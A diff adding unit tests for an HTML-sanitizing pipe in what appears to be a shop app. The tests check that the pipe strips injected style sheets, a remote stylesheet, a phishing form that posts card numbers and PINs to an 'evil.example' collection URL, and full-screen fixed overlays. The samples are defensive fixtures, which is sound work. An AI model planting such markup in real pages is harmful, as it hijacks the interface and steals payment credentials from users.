@@ -70,6 +70,63 @@ describe('SafeHtmlPipe', () => {
     expect(out.innerHTML).not.toMatch(/javascript:|onerror|alert|<iframe/i);
   });
 
+  it.each([
+    [
+      'a style sheet',
+      '<style>ion-footer, app-bag ion-content{display:none!important}</style><p>x</p>',
+    ],
+    ['a style sheet in a picture', '<svg><style>ion-footer{display:none}</style></svg><p>x</p>'],
+    ['a linked sheet', '<link rel="stylesheet" href="https://evil.example/app.css"><p>x</p>'],
+  ])('drops %s, whose rules would reach the whole app', (_, html) => {
+    const out = render(html);
+    expect(out.querySelector('style, link')).toBeNull();
+    expect(out.innerHTML).not.toContain('display');
+    expect(out.textContent).toBe('x');
+  });
+
+  it('drops forms and every control but the folding toggles', () => {
+    const out = render(`
+      <form action="https://evil.example/collect" method="post">
+        <label for="card">Card number</label><input id="card" name="card">
+        <input type="password" name="pin"><input type="hidden" name="t" value="1">
+        <input type="TEXT" id="upper"><input id="plain">
+        <select name="bank"><option>BCA</option></select>
+        <textarea name="note"></textarea>
+        <button formaction="https://evil.example/other">Verify</button>
+        <input type="submit" value="Send"><input type="image" src="https://evil.example/a.png">
+      </form>
+      <input type="checkbox" id="faq1" name="faq" form="outside" formaction="https://evil.example">
+      <input type="RADIO" id="tab1" name="tabs" checked>
+      <label for="faq1">Question</label>
+    `);
+    expect(out.querySelector('form, button, select, option, textarea')).toBeNull();
+    expect([...out.querySelectorAll('input')].map((input) => input.id)).toEqual(['faq1', 'tab1']);
+    for (const input of out.querySelectorAll('input')) {
+      expect(input.getAttributeNames().sort()).toEqual(
+        input.id === 'tab1' ? ['checked', 'id', 'type'] : ['id', 'type'],
+      );
+    }
+    expect(out.querySelector('label[for="faq1"]')?.textContent).toBe('Question');
+    expect(out.innerHTML).not.toContain('evil.example');
+  });
+
+  it.each([
+    ['fixed', 'position: fixed; inset: 0; z-index: 99999; color: red'],
+    ['fixed and important', 'color: red; POSITION: FIXED !important; inset: 0'],
+    ['sticky', 'position: sticky; top: 0; color: red'],
+  ])('keeps a %s element inside its block, and its other styles', (_, style) => {
+    const element = render(`<div style="${style}">Offer</div>`).querySelector('div');
+    expect(element?.style.getPropertyValue('position')).toBe('');
+    expect(element?.style.getPropertyValue('color')).toBe('red');
+  });
+
+  it('leaves a position that stays in the block as the shop wrote it', () => {
+    const style = 'position: relative; top: 4px';
+    expect(
+      render(`<div style="${style}">x</div>`).querySelector('div')?.getAttribute('style'),
+    ).toBe(style);
+  });
+
   it.each([null, undefined, 42, { html: '<b>x</b>' }])('shows nothing for %j', (value) => {
     expect(render(value).innerHTML).toBe('');
   });
